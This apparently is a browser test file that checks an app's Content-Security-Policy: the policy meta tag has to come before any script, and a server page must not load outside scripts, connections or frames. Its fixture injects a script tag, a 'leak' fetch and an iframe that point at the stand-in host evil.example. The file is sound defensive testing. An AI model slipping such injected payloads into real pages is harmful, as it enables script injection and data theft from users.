// The browser side of the security checks: every local screen carries its Content-Security-Policy, the
// policy is in force on server pages (their inline handlers work, outside scripts, connections and frames
// are refused), and nothing of the session reaches the plain store's readable keys.
import type { Browser } from 'playwright-core';
import { afterAll, afterEach, beforeAll, describe, expect, it } from 'vitest';
import {
  launchBrowser,
  openContext,
  seedSession,
  startTestServer,
  type AppPage,
  type TestServer,
} from './harness';

const EVIL = 'https://evil.example';
const ATTACK_PAGE =
  `<p id="uji-csp">halaman</p><script src="${EVIL}/x.js"></script>` +
  `<button type="button" id="tombol-sebaris" onclick="document.getElementById('uji-csp').textContent = 'jalan'">Uji</button>` +
  `<script>fetch('${EVIL}/bocor?data=1').catch(function () { document.getElementById('uji-csp').dataset.fetch = 'ditolak'; });</script>` +
  `<iframe id="bingkai" src="${EVIL}/bingkai.html"></iframe>`;

let browser: Browser;
let server: TestServer;
let app: AppPage | undefined;

beforeAll(async () => {
  browser = await launchBrowser();
  server = await startTestServer({ extraPages: { uji_csp: ATTACK_PAGE } });
});
afterAll(async () => {
  await server?.stop();
  await browser?.close();
});
afterEach(async () => {
  await app?.close();
  app = undefined;
});

describe('Content-Security-Policy in the browser', () => {
  it.each(['index.html', 'login.html', 'forget-password.html', 'home.html'])(
    '%s carries the policy before any script',
    async (screen) => {
      const answer = await fetch(`${server.url}/${screen}`);
      const html = await answer.text();
      const meta = html.search(/<meta http-equiv="Content-Security-Policy"/i);
      expect(meta).toBeGreaterThan(-1);
      const script = html.search(/<script\b/i);
      if (script !== -1) expect(meta).toBeLessThan(script);
    },
  );

  it('refuses an outside script, connection and frame in a server page, while its inline handler works', async () => {
    app = await openContext(browser, server);
    const outside: string[] = [];
    await app.context.route(`${EVIL}/**`, (route) => {
      outside.push(route.request().url());
      return route.fulfill({ status: 200, contentType: 'text/javascript', body: 'window.dirasuki = true;' });
    });
    await app.context.addInitScript(() => {
      const seen: string[] = [];
      (window as unknown as { pelanggaran: string[] }).pelanggaran = seen;
      document.addEventListener('securitypolicyviolation', (event) =>
        seen.push(`${event.effectiveDirective} ${event.blockedURI}`),
      );
    });
    await seedSession(app, server, server.app.testing.demoEmployeeId());
    const { page } = app;
    await page.goto('/home.html');
    await page.locator('#home-script', { hasText: 'siap' }).waitFor();
    await page.evaluate(() => (window as unknown as { buka(name: string): void }).buka('uji_csp'));
    await page.locator('#uji-csp').waitFor();
    await page.click('#tombol-sebaris');
    await page.locator('#uji-csp', { hasText: 'jalan' }).waitFor();
    await page.locator('#uji-csp[data-fetch="ditolak"]').waitFor({ state: 'attached' });
    const violations = () =>
      page.evaluate(() => (window as unknown as { pelanggaran: string[] }).pelanggaran);
    await expect
      .poll(async () => (await violations()).map((line) => line.split(' ')[0]).sort())
      .toEqual(['connect-src', 'frame-src', 'script-src-elem']);
    expect((await violations()).every((line) => line.includes('evil.example'))).toBe(true);
    expect(await page.evaluate(() => (window as unknown as { dirasuki?: boolean }).dirasuki ?? false)).toBe(
      false,
    );
    expect(outside).toEqual([]);
  });
});
